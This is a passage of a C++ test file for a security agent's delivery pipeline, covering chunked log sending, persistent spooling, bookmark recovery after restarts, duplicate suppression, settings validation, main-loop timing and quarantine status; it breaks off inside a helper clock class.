/*
 * Drives a whole agent against a gateway on loopback, with fakes for processes, services, devices
 * and the desktop, and checks what is delivered, spooled, logged and shown in the status.
 * ProgramFiles points into a temporary folder, so the settings, rules, spool, bookmarks and logs
 * there are shared by the agents a test builds one after another; that is how restarts are played.
 * Some tests step the agent by hand through AgentTestPeer, while others run it on a thread and
 * wait for a visible effect. Rules, certificates and fakes have to be in place before build,
 * whereas events need only precede the cycle that reads them.
 */
#include "internal/agent/agent.h"

#include <arpa/inet.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <sys/socket.h>

#include <fstream>
#include <nlohmann/json.hpp>
#include <tuple>

#include "internal/agent/fake_environment.h"
#include "internal/api/server.h"
#include "internal/base/mutex.h"
#include "internal/base/taskgroup.h"
#include "internal/base/timefmt.h"
#include "internal/collector/winevent.h"
#include "internal/config/identity.h"
#include "internal/detlog/detlog.h"
#include "internal/platform/fake/eventlog.h"
#include "internal/platform/fake/fake_dirwatch.h"
#include "internal/platform/fake/fake_exec.h"
#include "internal/platform/fake/fake_service.h"
#include "internal/platform/fake/fake_session.h"
#include "internal/platform/fake/process.h"
#include "internal/testing/gateway_harness.h"
#include "internal/testing/https_client.h"
#include "internal/testing/https_fixture.h"
#include "internal/testing/pe_fixture.h"
#include "internal/testing/testing.h"
#include "internal/testing/textlog.h"
#include "internal/testing/usbsysfs.h"
#include "internal/testing/winevents.h"
#include "internal/testing/zip_fixture.h"
#include "internal/yaralog/yaralog.h"

namespace corvane::agent {

// Reaches the parts of the run that tests drive one step at a time.
class AgentTestPeer {
 public:
  static void cycle(Agent& a, const base::Context& ctx) { a.cycle(ctx); }
  static base::Error mainLoop(Agent& a, const base::Context& ctx) { return a.mainLoop(ctx); }
  static base::Error heartbeatLoop(Agent& a, const base::Context& ctx) {
    return a.heartbeatLoop(ctx);
  }
  static void checkPreviousShutdown(Agent& a) { a.checkPreviousShutdown(); }
  static void restartTray(Agent& a) { a.restartTray(); }
  static void beforeInstall(Agent& a, const std::string& v) { a.beforeInstall(v); }
  static void stamp(const Agent& a, model::Log& log) { a.stamp(log); }
  // The agent keeps ownership, so the pointer is good for as long as the agent is. Tests use it to
  // put batches on disk without a failed send, or to read back what a cycle left there.
  static spool::Spool* spool(Agent& a) { return a.spool_.get(); }
  static void evaluateAutonomousContainment(Agent& a, const model::Log& r) {
    a.evaluateAutonomousContainment(r);
  }
  // Waits up to ten seconds for the API to listen, so Run has to be under way on another thread.
  // With port 0 configured, this is how a test learns the real port; callers check that it is
  // above zero.
  static int apiPort(Agent& a) { return a.api_->WaitListening(std::chrono::seconds(10)); }
  static std::vector<model::Log> pending(Agent& a) {
    // Copies the queue under the agent's own lock, because a running agent changes it from other
    // threads. The copy stays valid after the agent has emptied the queue into the spool.
    base::MutexLock lock(a.mu_);
    return a.pending_;
  }
};

namespace {

using namespace std::chrono_literals;
using gatewaysrv::Fault;

// The number ends up in the message, so "registre 500" can be recognised at the gateway or in the
// spool and the order of delivery checked. No indicator is set, whatever the severity.
model::Log record(int i, std::string severity = "info") {
  return model::New(base::Now(),
                    "agent",
                    "agent_version",
                    "system",
                    std::move(severity),
                    "registre " + std::to_string(i));
}

// An installation directory of its own, a gateway on loopback and an agent that collects
// nothing unless told to.
class AgentTest : public ::testing::Test {
 protected:
  // The settings file starts as an empty object, so code that rewrites it has something valid to
  // change. Emptying all the channels makes an idle cycle collect nothing, which lets tests count
  // records exactly.
  AgentTest() : env_("ProgramFiles", dir_.path().string()) {
    std::filesystem::create_directories(config::ConfigDir());
    testing::WriteFile(config::Path(), "{}");
    for (const collector::Channel& c : collector::Channels()) {
      event_log_->SetChannel(std::string(c.Path), {});
    }
  }
  // The detection and scan logs belong to the process, not to the agent. Closing them here, before
  // the members go, releases files inside dir_ and keeps the next test from writing to this one's
  // folder.
  ~AgentTest() override {
    detlog::Global().Close();
    yaralog::Global().Close();
  }

  // `extra`: more keys, each written as `, "key": value`.
  config::Config configFor(const std::string& gateway_address, const std::string& extra = "") {
    // Of the given address only the port counts; the host is written as 127.0.0.1. `extra` lands
    // after the gateway list, just before the closing brace, so the text has to begin with its own
    // comma.
    auto [cfg, err] = config::Parse(R"({
        "tls_ca_cert": "insecure",
        "grpc_max_retries": 1,
        "grpc_retry_backoff_s": 0.001,
        "grpc_timeout_s": 5,
        "public_ip_enabled": false,
        "self_update_enabled": false,
        "rules_update_enabled": false,
        "api_port": 0,
        "gateway_fallback": [{"host": "127.0.0.1", "port": )" +
                                        gateway_address.substr(gateway_address.rfind(':') + 1) +
                                        "}]" + extra + "}",
                                    config::Path());
    EXPECT_TRUE(err.ok()) << err.Message();
    return cfg;
  }

  std::unique_ptr<Agent> build(const config::Config& cfg,
                               Environment env = {},
                               std::shared_ptr<platform::EventLog> events = nullptr) {
    // The null check picks the test's process list over the general one. The conversion is spelled
    // out because the two pointers have different types and the conditional operator needs a
    // common one.
    std::shared_ptr<platform::Processes> procs =
        procs_ ? std::shared_ptr<platform::Processes>(procs_) : processes_;
    // The lambda holds its shared pointers by value, so the sources stay alive after build
    // returns. It replaces any collector_sources a test may have put in `env`; events come in
    // through the third parameter instead.
    env.collector_sources = [events = events ? events : event_log_, procs](const config::Config&,
                                                                           const base::Clock&) {
      return collector::Sources{.EventLog = events, .Processes = procs};
    };
    // Gives the same fake to the killing side as to the collector. A test then sees in
    // Terminated() what the agent did to the very processes it had listed.
    if (procs_ && !env.processes) {
      env.processes = procs_;  // the one the agent kills through
    }
    // The service manager, the USB devices and the desktop are the fixture's, for tests to set
    // up and look at; every other facility a test leaves unset is a fake too.
    env.service_manager = scm_.Connector();
    if (!env.usb_registry) {
      env.usb_registry = platform::NewSysfsUSBRegistry(usb_.Devices());
    }
    if (!env.sessions) {
      env.sessions = sessions_;
    }
    auto a = Agent::New(logs_.logger(), "host_test", cfg, fakes_.Fill(std::move(env)));
    EXPECT_TRUE(a.ok()) << a.error().Message();
    return a.ok() ? std::move(*a) : nullptr;
  }

  // A spool folder that does not exist counts as empty. Directory order is unspecified, so the
  // names are sorted before tests index into them. The path has to be a folder if it exists:
  // directory_iterator throws on a plain file.
  std::vector<std::string> spoolFiles() const {
    std::vector<std::string> out;
    if (!std::filesystem::exists(config::SpoolDir())) {
      return out;
    }
    for (const auto& e : std::filesystem::directory_iterator(config::SpoolDir())) {
      if (e.path().extension() == ".jsonl") {
        out.push_back(e.path().filename().string());
      }
    }
    std::sort(out.begin(), out.end());
    return out;
  }

  // A client of the running agent's local API on `port`, checking the agent's own certificate.
  static std::unique_ptr<testing::HTTPSClient> apiClient(int port) {
    return std::make_unique<testing::HTTPSClient>("https://127.0.0.1:" + std::to_string(port),
                                                  config::CertsDir() / "agent.crt");
  }
  // The first key of the agent's local key file.
  static std::string localKey() {
    // The key file is written while the agent is constructed, so this comes after build.
    return nlohmann::json::parse(testing::ReadFile(config::LocalKeyPath()))["keys"][0];
  }

  // First of the members, hence the last destroyed: the environment override, the device tree and
  // the fakes all take paths from it.
  testing::TempDir dir_;
  testing::ScopedEnv env_;
  testing::LogCapture logs_;
  std::shared_ptr<platform::fake::EventLog> event_log_ =
      std::make_shared<platform::fake::EventLog>();
  std::shared_ptr<platform::Processes> processes_;  // no process sweep when null
  // The processes the agent sees and kills, when a test sets them; then they win over processes_.
  std::shared_ptr<platform::fake::Processes> procs_;
  platform::fake::FakeServiceManager scm_;
  testing::FakeUSBSysfs usb_{dir_.path() / "sys"};
  std::shared_ptr<platform::fake::FakeUserSessions> sessions_ =
      std::make_shared<platform::fake::FakeUserSessions>();
  // The agent runs on real time against the test gateway unless a test hands in its own clock.
  FakeEnvironment fakes_{base::SystemClock(), dir_.path()};
};

TEST_F(AgentTest, ConstructionWritesMachineLinesAndStableIdentity) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  EXPECT_TRUE(a->agentID().starts_with("CRV-")) << a->agentID();
  EXPECT_EQ(a->stats().AgentID, a->agentID());
  EXPECT_EQ(a->stats().Gateway, "descobrint...");
  // The kind of entry is padded to eleven characters before its text, here and in the other
  // detection log lines these tests search for: MAQUINA with four spaces, BUIT with seven.
  std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
  EXPECT_NE(det.find("MAQUINA    host=" + a->hostname() + " agent_id=" + a->agentID() +
                     " versio=v2.28.0 (Dusk Finch)"),
            std::string::npos)
      << det;
  std::string yara = testing::ReadFile(config::LogDir() / "YARA_host_test.txt");
  EXPECT_NE(yara.find("MOTOR      motor=local regles_dir=" + config::RulesDir().string()),
            std::string::npos)
      << yara;
  // The settings began as an empty object, so this first construction sets the id and logs it
  // once, with the same id that agentID() gives.
  EXPECT_EQ(logs_.Count({"msg=\"agent_id migrat al format estable\"", "nou=" + a->agentID()}), 1u);
  EXPECT_TRUE(std::filesystem::exists(config::LocalKeyPath()));
}

TEST_F(AgentTest, QuarantinedFilesShowInTheStatus) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  // Parses a new status on each call, so the checks before and after the quarantine see different
  // states.
  auto status = [&] { return nlohmann::json::parse(a->statusJSON()); };
  EXPECT_TRUE(status()["quarantine_items"].is_null()) << "no quarantine folder yet";

  testing::TempDir user;  // outside the protected program folder
  testing::WriteFile(user / "dropper.exe", "not really a dropper");
  actions::Result r = a->actions().Execute(
      base::Context(), "quarantine_file", (user / "dropper.exe").string(), "", "Manual");
  ASSERT_TRUE(r.ok()) << r.Message;
  // Comparing with a slash added means the file has to be inside the quarantine folder; a sibling
  // whose name merely begins the same would not pass.
  EXPECT_TRUE(r.Dest.starts_with(config::QuarantineDir().string() + "/")) << r.Dest;
  EXPECT_FALSE(std::filesystem::exists(user / "dropper.exe"));

  auto items = status()["quarantine_items"];
  ASSERT_EQ(items.size(), 1u) << items;
  EXPECT_EQ(items[0]["original_path"], (user / "dropper.exe").string());
  EXPECT_EQ(items[0]["rule"], "Manual");
}

TEST_F(AgentTest, BatchIsSentInChunksOf500) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  for (int i = 0; i < 1234; i++) {
    a->enqueue(record(i));
  }
  AgentTestPeer::cycle(*a, {});
  // 1234 records make chunks of 500, 500 and 234, one call each.
  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 3);
  auto entries = gw.Entries();
  ASSERT_EQ(entries.size(), 1234u);
  EXPECT_EQ(entries.front().Entry.message(), "registre 0");
  EXPECT_EQ(entries.back().Entry.message(), "registre 1233");
  // event_total is the size of the chunk, not of the whole batch. Entry 500 opens the second chunk
  // and says 500; the last entry belongs to the third and says 234.
  EXPECT_EQ(entries[500].Entry.event_total(), 500);
  EXPECT_EQ(entries[1233].Entry.event_total(), 234);
  Stats s = a->stats();
  EXPECT_EQ(s.LogsSent, 1234);
  // Three successful calls count as one good batch, because the counter goes by the cycle's batch
  // and not by chunk.
  EXPECT_EQ(s.BatchesOK, 1);
  EXPECT_EQ(s.BatchesErr, 0);
  EXPECT_EQ(s.Gateway, gw.Address());
  EXPECT_FALSE(s.LastBatch.empty());
  EXPECT_EQ(
      logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "mida_tros=500", "enviats=1234"}),
      1u);
  EXPECT_EQ(a->pendingCount(), 0u);
}

TEST_F(AgentTest, FailedChunkSendsTheRestToTheSpool) {
  testing::TestGateway gw;
  // The faults are used up in order, one call each. The first carries no error code and lets its
  // chunk through; the second refuses the next chunk with a code of its own. So 500 records arrive
  // and 1234 - 500 = 734 are left.
  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
                Fault{.Method = std::string(gatewaysrv::kSendLogs),
                      .Code = grpc::StatusCode::UNAUTHENTICATED,
                      .Count = 1}});
  auto a = build(configFor(gw.Address()));
  for (int i = 0; i < 1234; i++) {
    a->enqueue(record(i));
  }
  AgentTestPeer::cycle(*a, {});
  // Stopping at the refusal keeps the order: had the third chunk been sent, records 1000 to 1233
  // would have arrived ahead of 500 to 999.
  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 2) << "the third chunk is never tried";
  EXPECT_EQ(gw.Entries().size(), 500u);
  Stats s = a->stats();
  EXPECT_EQ(s.LogsSent, 500);
  EXPECT_EQ(s.BatchesOK, 0);
  EXPECT_EQ(s.BatchesErr, 1);
  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"pendents desats a la cua persistent\"", "logs=734"}),
            1u);
  EXPECT_EQ(logs_.Count({"level=WARN",
                         "msg=\"enviament parcial: s'atura el lot\"",
                         "enviats=500",
                         "pendents_al_lot=734"}),
            1u)
      << logs_.All();
  EXPECT_EQ(logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "enviats=500"}), 1u);

  // Adds up the records across the batches, so the check does not depend on how the 734 are
  // divided. The first of them being number 500 shows that the refused chunk was kept along with
  // the one not tried.
  auto batches = AgentTestPeer::spool(*a)->Load(10);
  size_t spooled = 0;
  for (const auto& b : batches) {
    spooled += b.Logs.size();
  }
  EXPECT_EQ(spooled, 734u);
  EXPECT_EQ(batches.front().Logs.front().Message, "registre 500");
}

TEST_F(AgentTest, CycleWithNothingToSendStillDrainsTheSpool) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  std::vector<model::Log> waiting;
  for (int i = 0; i < 7; i++) {
    waiting.push_back(record(i));
    // Records saved straight to the spool do not pass through the agent's queue, so the test gives
    // them the agent's id and host itself.
    AgentTestPeer::stamp(*a, waiting.back());
  }
  ASSERT_TRUE(AgentTestPeer::spool(*a)->Save(waiting).ok());
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 7u);
  EXPECT_TRUE(spoolFiles().empty());
  Stats s = a->stats();
  EXPECT_EQ(s.LogsSent, 7);
  EXPECT_EQ(s.BatchesOK + s.BatchesErr, 0) << "drained batches count as neither";
  EXPECT_EQ(logs_.Count({"msg=\"recuperant logs de la cua persistent\"", "tandes=1"}), 1u);
  EXPECT_EQ(logs_.Count({"msg=\"tanda recuperada i enviada\"", "logs=7"}), 1u);
}

TEST_F(AgentTest, DrainStopsAtTheFirstFailure) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  for (int i = 0; i < 3; i++) {
    model::Log r = record(i);
    AgentTestPeer::stamp(*a, r);
    // Three separate saves make three files, each a batch of its own, so the drain has places to
    // stop between them.
    ASSERT_TRUE(AgentTestPeer::spool(*a)->Save(std::vector<model::Log>{r}).ok());
  }
  // One call passes, and the UNAVAILABLE that follows carries no count. The settings allow a
  // single try per send, so the second file fails at once.
  gw.SetFaults(
      {Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
       Fault{.Method = std::string(gatewaysrv::kSendLogs), .Code = grpc::StatusCode::UNAVAILABLE}});
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 1u);
  // The delivered file is removed and the other two stay for a later cycle. The 3 in the log line
  // equals the files that were waiting before the drain, not the two left after it.
  EXPECT_EQ(spoolFiles().size(), 2u);
  EXPECT_EQ(logs_.Count({"msg=\"la recuperació s'atura: el Gateway segueix inaccessible\"",
                         "pendents_al_disc=3"}),
            1u);
}

// The agent over the real event store of its installation directory, the way it runs.
class AgentOnStoreTest : public AgentTest {
 protected:
  // Reads events from files under the installation folder instead of the in-memory fake. A second
  // agent on the same folder then finds the same events, and its bookmarks decide which of them it
  // reads.
  std::unique_ptr<Agent> buildOnStore(const config::Config& cfg) {
    return build(cfg, {}, platform::NewEventStore(cfg.EventStorePath(), base::SystemClock()));
  }
  // Appends Sysmon process creations with record IDs from `first`, a second old, marked "m<ID>".
  void sysmon(uint64_t first, int n) {
    std::string text;
    std::string when = base::FormatRFC3339Nano(base::Now() - 1s);
    for (int i = 0; i < n; i++) {
      uint64_t id = first + static_cast<uint64_t>(i);
      text += testing::MarkedEvent("1", id, when, "m" + std::to_string(id));
    }
    // The file is opened for appending, so a second call adds to the earlier events and should
    // continue their numbering, as 1 to 5 and then 6 to 7. The %4 stands where the channel name
    // has its slash. The temporary stream closes at the end of the statement, which puts the text
    // on disk before the next cycle.
    std::filesystem::create_directories(config::InstallDir() / "eventlog");
    std::ofstream(config::InstallDir() / "eventlog" / "Microsoft-Windows-Sysmon%4Operational.xml",
                  std::ios::app | std::ios::binary)
        << text;
  }
  // The "m<ID>" given to an event comes back as its command line. Entries without one, such as the
  // agent's own records, are left out, so the result is the collected events in order of arrival.
  static std::vector<std::string> markers(const std::vector<gatewaysrv::StoredEntry>& entries) {
    std::vector<std::string> out;
    for (const auto& e : entries) {
      auto raw = nlohmann::json::parse(e.Entry.raw_data_json());
      if (raw.is_object() && raw.contains("command_line")) {
        out.push_back(raw["command_line"]);
      }
    }
    return out;
  }
  // Both ends are included: range(1, 3) is m1, m2, m3.
  static std::vector<std::string> range(uint64_t from, uint64_t to) {
    std::vector<std::string> out;
    for (uint64_t i = from; i <= to; i++) {
      out.push_back("m" + std::to_string(i));
    }
    return out;
  }
  // The first line of a spool file is a JSON header with the batch id and the bookmarks; the
  // records come after it.
  std::string header(const std::string& file) {
    std::string content = testing::ReadFile(config::SpoolDir() / file);
    return content.substr(0, content.find('\n'));
  }
  // The gateway is destroyed on return while its port stays in the settings, so connections to it
  // find nobody listening.
  config::Config closedGateway() {
    testing::TestGateway gone;
    return configFor(gone.Address());
  }
};

// A burst of 10,000 events into one channel is delivered completely over the following cycles,
// in order, each once; while it drains, the channel's warning and the status give the backlog.
TEST_F(AgentOnStoreTest, BurstOfTenThousandIsDeliveredOverCyclesInOrder) {
  testing::TestGateway gw;
  auto a = buildOnStore(configFor(gw.Address()));
  sysmon(1, 10000);
  std::vector<uint64_t> backlog;
  // The limit of 200 only stops a stuck run from looping without end. At 64 events a cycle, 10000
  // take 157 cycles: 156 full ones make 9984, and one more brings the last 16.
  for (int i = 0; i < 200 && gw.Entries().size() < 10000; i++) {
    AgentTestPeer::cycle(*a, {});
    auto b = a->stats().Backlog;
    // A channel that has caught up is missing from the map, which is noted as zero so that the
    // vector has one entry per cycle.
    backlog.push_back(b.count("Microsoft-Windows-Sysmon/Operational")
                          ? b["Microsoft-Windows-Sysmon/Operational"]
                          : 0);
  }
  EXPECT_EQ(markers(gw.Entries()), range(1, 10000));
  // Sysmon's quota at the default budget of 150 is 64 a cycle.
  ASSERT_EQ(backlog.size(), 157u);
  EXPECT_EQ(backlog[0], 10000u - 64);
  EXPECT_EQ(backlog[1], 10000u - 128);
  // 10000 - 9984 = 16 events are still waiting after the 156th cycle.
  EXPECT_EQ(backlog[155], 10000u - 156 * 64);
  EXPECT_EQ(backlog[156], 0u);
  EXPECT_EQ(logs_.Count({"level=WARN",
                         "msg=\"canal saturat: hi pot haver endarreriment\"",
                         "channel=Microsoft-Windows-Sysmon/Operational",
                         "quota=64",
                         "pendents=9936"}),
            1u);
  // The warning comes with each cycle that leaves a backlog, so the 157th, which empties the
  // channel, adds none.
  EXPECT_EQ(logs_.Count({"canal saturat"}), 156u);
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 10000u) << "nothing twice";
  EXPECT_TRUE(a->stats().Backlog.empty());
}

// Records and the bookmarks that produced them are on disk before the first attempt to send:
// with the gateway down, a restarted agent delivers them once, under the batch id the file was
// given, and does not read the same events again.
TEST_F(AgentOnStoreTest, WrittenAheadBatchSurvivesARestartWithItsIdAndBookmarks) {
  config::Config down = closedGateway();
  sysmon(1, 5);
  {
    // The inner scope ends the first agent, as a restart would; what the next one knows has to
    // come from the disk.
    auto a = buildOnStore(down);
    AgentTestPeer::cycle(*a, {});
  }
  ASSERT_EQ(spoolFiles().size(), 1u);
  auto head = nlohmann::json::parse(header(spoolFiles()[0]));
  std::string id = head["spool_batch"]["batch_id"];
  auto state = collector::Bookmarks::FromJSON(head["spool_batch"]["state"]);
  ASSERT_TRUE(state.ok());
  // The bookmark is the number of the last record read, 5 here. It is stored with the batch it
  // belongs to and again in the bookmark file, and the two have to agree.
  EXPECT_EQ(state->Channels["Microsoft-Windows-Sysmon/Operational"].RecordID, 5u);
  auto file = collector::Bookmarks::FromJSON(
      nlohmann::json::parse(testing::ReadFile(config::StateDir() / "bookmarks.json")));
  ASSERT_TRUE(file.ok());
  EXPECT_EQ(*file, *state);

  testing::TestGateway gw;
  // New events are added before the restart so that one cycle both drains the old file and
  // collects. The old file goes first, which the order m1 to m7 shows.
  sysmon(6, 2);
  auto a = buildOnStore(configFor(gw.Address()));
  AgentTestPeer::cycle(*a, {});
  auto entries = gw.Entries();
  EXPECT_EQ(markers(entries), range(1, 7));
  ASSERT_EQ(entries.size(), 7u);
  // Entries 0 to 4 keep the id from the file, which lets a gateway recognise a batch sent twice.
  // Entry 5 is the first of the newly collected ones and has another id.
  EXPECT_EQ(entries[0].BatchID, id);
  EXPECT_NE(entries[5].BatchID, id);
  EXPECT_TRUE(spoolFiles().empty());
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 7u);
}

// A crash after the spool file was written and before the bookmark file was: the file's own
// copy of the bookmarks, being newer, wins at the next start, so nothing is read twice.
TEST_F(AgentOnStoreTest, BookmarksInTheNewestSpoolFileWinOverAnOlderBookmarkFile) {
  config::Config down = closedGateway();
  sysmon(1, 3);
  {
    auto a = buildOnStore(down);
    AgentTestPeer::cycle(*a, {});
  }
  std::filesystem::path saved = config::StateDir() / "bookmarks.json";
  // Sequence 0 is older than the copy in the spool file. If this file won, events 1 to 3 would be
  // read again and turn up a second time beside the spooled ones.
  testing::WriteFile(saved, R"({"seq":0,"channels":{}})");  // as before the cycle
  testing::TestGateway gw;
  auto a = buildOnStore(configFor(gw.Address()));
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(markers(gw.Entries()), range(1, 3));
  // The restored position is also written back to the bookmark file, so later starts no longer
  // depend on the spool file, which has been delivered by now.
  auto restored = collector::Bookmarks::FromJSON(nlohmann::json::parse(testing::ReadFile(saved)));
  ASSERT_TRUE(restored.ok());
  EXPECT_EQ(restored->Channels["Microsoft-Windows-Sysmon/Operational"].RecordID, 3u);
}

// The gateway stores a batch but answers after the agent's time-out: the next cycle sends the
// same file again under the same id, and the gateway keeps one copy.
TEST_F(AgentOnStoreTest, ALateAnswerIsResentUnderTheSameIdAndStoredOnce) {
  testing::TestGateway gw;
  // The late answer comes well after the time-out, which leaves a slow (sanitizer) build ample
  // room for the resend that is answered at once.
  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1, .LateAnswer = 5s}});
  config::Config cfg = configFor(gw.Address());
  // One second of patience against an answer that takes five: the agent gives up although the
  // gateway has stored the batch.
  cfg.TimeoutSeconds = 1;
  auto a = buildOnStore(cfg);
  sysmon(1, 4);
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(spoolFiles().size(), 1u) << "not known to be delivered";
  EXPECT_EQ(a->stats().BatchesErr, 1);
  // Makes sure the first copy is stored before the resend, so the next cycle really delivers a
  // duplicate.
  ASSERT_TRUE(testing::WaitFor([&] { return gw.Entries().size() == 4; }));
  AgentTestPeer::cycle(*a, {});
  EXPECT_TRUE(spoolFiles().empty());
  auto entries = gw.Entries();
  // Two calls were made and four entries are stored, so the second copy was recognised by its
  // batch id. The agent gets a normal answer for it and can drop the file.
  EXPECT_EQ(markers(entries), range(1, 4));
  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 2);
}

// Without a spool, collected events that could not be sent are read again by the next cycle.
TEST_F(AgentOnStoreTest, WithoutASpoolUnsentEventsAreReadAgain) {
  testing::TestGateway gw;
  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs),
                      .Code = grpc::StatusCode::UNAVAILABLE,
                      .Count = 1}});
  // A plain file in the way of the folder makes the spool impossible to open. The agent logs it
  // and goes on without one.
  testing::WriteFile(config::SpoolDir(), "a file where the spool's folder should be");
  auto a = buildOnStore(configFor(gw.Address()));
  EXPECT_EQ(logs_.Count({"msg=\"no s'ha pogut obrir la cua persistent\""}), 1u);
  sysmon(1, 3);
  // The send is refused and there is nowhere to save the batch, so the bookmark must stay where it
  // was. Moving it would lose events 1 to 3.
  AgentTestPeer::cycle(*a, {});
  EXPECT_TRUE(gw.Entries().empty());
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(markers(gw.Entries()), range(1, 3));
  // Once delivered, the bookmark has moved on: a third cycle sends nothing more.
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 3u);
}

// Settings out of range are replaced and said at start; the agent works with what it uses.
TEST_F(AgentTest, OutOfRangeSettingsAreLoggedAndTheAgentRuns) {
  testing::TestGateway gw;
  std::string port = gw.Address().substr(gw.Address().rfind(':') + 1);
  // Parsed here rather than through configFor, whose fixed values for some of these keys would be
  // in the way. Parsing succeeds even so: values out of range are replaced, not rejected.
  auto [cfg, err] = config::Parse(
      R"({"tls_ca_cert": "insecure", "public_ip_enabled": false, "grpc_max_retries": 0,
          "grpc_timeout_s": -1, "scan_queue": {"workers": 1000000}, "events_per_cycle": -5,
          "gateway_fallback": [{"host": "127.0.0.1", "port": )" +
          port + "}]}",
      config::Path());
  ASSERT_TRUE(err.ok());
  auto a = build(cfg);
  // Key, value given, value used. The time-out is a decimal number and therefore logged as -1.0,
  // while the others are whole numbers.
  for (const auto& [key, given, used] :
       std::vector<std::tuple<std::string, std::string, std::string>>{
           {"grpc_max_retries", "0", "1"},
           {"grpc_timeout_s", "-1.0", "30"},
           {"scan_queue.workers", "1000000", "64"},
           {"events_per_cycle", "-5", "150"}}) {
    EXPECT_EQ(logs_.Count({"level=WARN",
                           "msg=\"valor de configuració fora de rang; s'usa un altre\"",
                           "clau=" + key,
                           "valor=" + given,
                           "usat=" + used}),
              1u)
        << logs_.All();
  }
  a->enqueue(record(1));
  AgentTestPeer::cycle(*a, {});
  EXPECT_EQ(gw.Entries().size(), 1u) << "one attempt is made";
}

TEST_F(AgentTest, MainLoopRunsOneCycleEachPeriodStartingOnePeriodAfterStart) {
  testing::TestGateway gw;
  // Declared before the agent, which holds its address, so that it is destroyed after it.
  testing::FakeClock clock(base::Now());
  auto a = build(configFor(gw.Address()), Environment{.clock = &clock});  // a 30 s period
  a->enqueue(record(1));
  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread loop([&, c = ctx] { EXPECT_TRUE(AgentTestPeer::mainLoop(*a, c).ok()); });

  // The loop has to be asleep before the clock moves. If the clock moved first, the loop would
  // measure its period from the later time and the seconds below would no longer add up.
  ASSERT_TRUE(clock.WaitForSleepers(1));
  clock.Advance(29s);
  // 29 seconds are one short of the period. The record queued beforehand would be delivered by any
  // early cycle, so zero calls means that none ran.
  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 0) << "no cycle before the first period ends";
  clock.Advance(1s);
  ASSERT_TRUE(testing::WaitFor([&] { return gw.Entries().size() == 1; }));

  a->enqueue(record(2));
  // Waits until the loop sleeps again after its cycle, so that 30 seconds take it exactly to the
  // next tick.
  ASSERT_TRUE(clock.WaitForSleepers(1));
  clock.Advance(30s);
  ASSERT_TRUE(testing::WaitFor([&] { return gw.Entries().size() == 2; }));

  cancel();
  loop.join();
}

// A clock for the main loop run on the test's own thread: a wait passes at once (plus whatever
// the script adds to it), and the process sweep, which runs once in every cycle, notes the
// cycle's time and applies what the script says happens during it.
class LoopScript final : public base::Clock, public platform::Processes {
 public:
  struct Step {
    base::Duration during_wait{0};   // added to the wait before the cycle (a stall, a step)
    base::Duration during_cycle{0};  // how far the clock moves while the cycle runs
  };
  // Ends after `cycles` process listings by cancelling its own context, so mainLoop returns by
  // itself and the test needs neither a thread nor real waiting.
  LoopScript(base::Time start, std::vector<Step> steps, size_t cycles)
      : start_(start), steps_(std::move(steps)), cycles_(cycles), now_(start) {
    auto [ctx, cancel] = base::WithCancel(base::Context::Background());
    ctx_ = ctx;
    cancel_ = std::move(cancel);
  }
  const base::Context& ctx() const { return ctx_; }
  // Seconds from the start at which each cycle ran.
  std::vector<int64_t> CycleTimes() const {
    base::MutexLock lock(mu_);
    return times_;
  }

  base::Time Now() const override {
    base::MutexLock lock(mu_);
    return now_;
  }
  // Returns false when the context is done, which ends the loop. Otherwise it moves the time and
  // returns immediately. The number of cycles noted so far is the index of the cycle about to run,
  // so its step tells how much to add to this wait.
  bool Sleep(const base::Context& ctx, base::Duration d) const override {
    if (ctx.Done()) {
      return false;
    }
    base::MutexLock lock(mu_);
    now_ += d + step(times_.size()).during_wait;  // the wait before the next cycle
    return true;
  }

  base::Result<std::vector<platform::ProcessInfo>> List() override {
    bool last = false;
    {
      base::MutexLock lock(mu_);
      const size_t cycle = times_.size();
      // The time is noted before the step moves the clock, so it is when the cycle began. What is
      // added next is how long the cycle seems to take.
      times_.push_back(std::chrono::duration_cast<std::chrono::seconds>(now_ - start_).count());
      now_ += step(cycle).during_cycle;
      last = times_.size() == cycles_;
    }
    // Cancels after the lock has been released, so that code woken by it can ask this clock for
    // the time without meeting a held lock.
    if (last) {
      cancel_();
    }
    return std::vector<platform::ProcessInfo>{};
  }
  base::Result<std::string> ExePath(int32_t) override { return std::string(); }
  base::Result<std::string> UserName(int32_t) override { return std::string(); }
  base::Result<std::vector<std::string>> CommandLine(int32_t) override {
    return std::vector<std::string>{};
  }
  // The sweep needs nothing but List(). The other calls give empty answers, and a kill is refused
  // with an error.
  base::Error Terminate(int32_t) override { return base::Errorf("not in this test"); }

 private:
  // Cycles beyond the script get a step of zero: the wait and the cycle take exactly as long as
  // the loop asked.
  Step step(size_t cycle) const { return cycle < steps_.size() ? steps_[cycle] : Step{}; }

  const base::Time start_;
  const std::vector<Step> steps_;
  const size_t cycles_;
  // The loop moves the time; the text logs' housekeeping threads read it too.
  mutable base::Mutex mu_;
  mutable base::Time now_ GUARDED_BY(mu_);
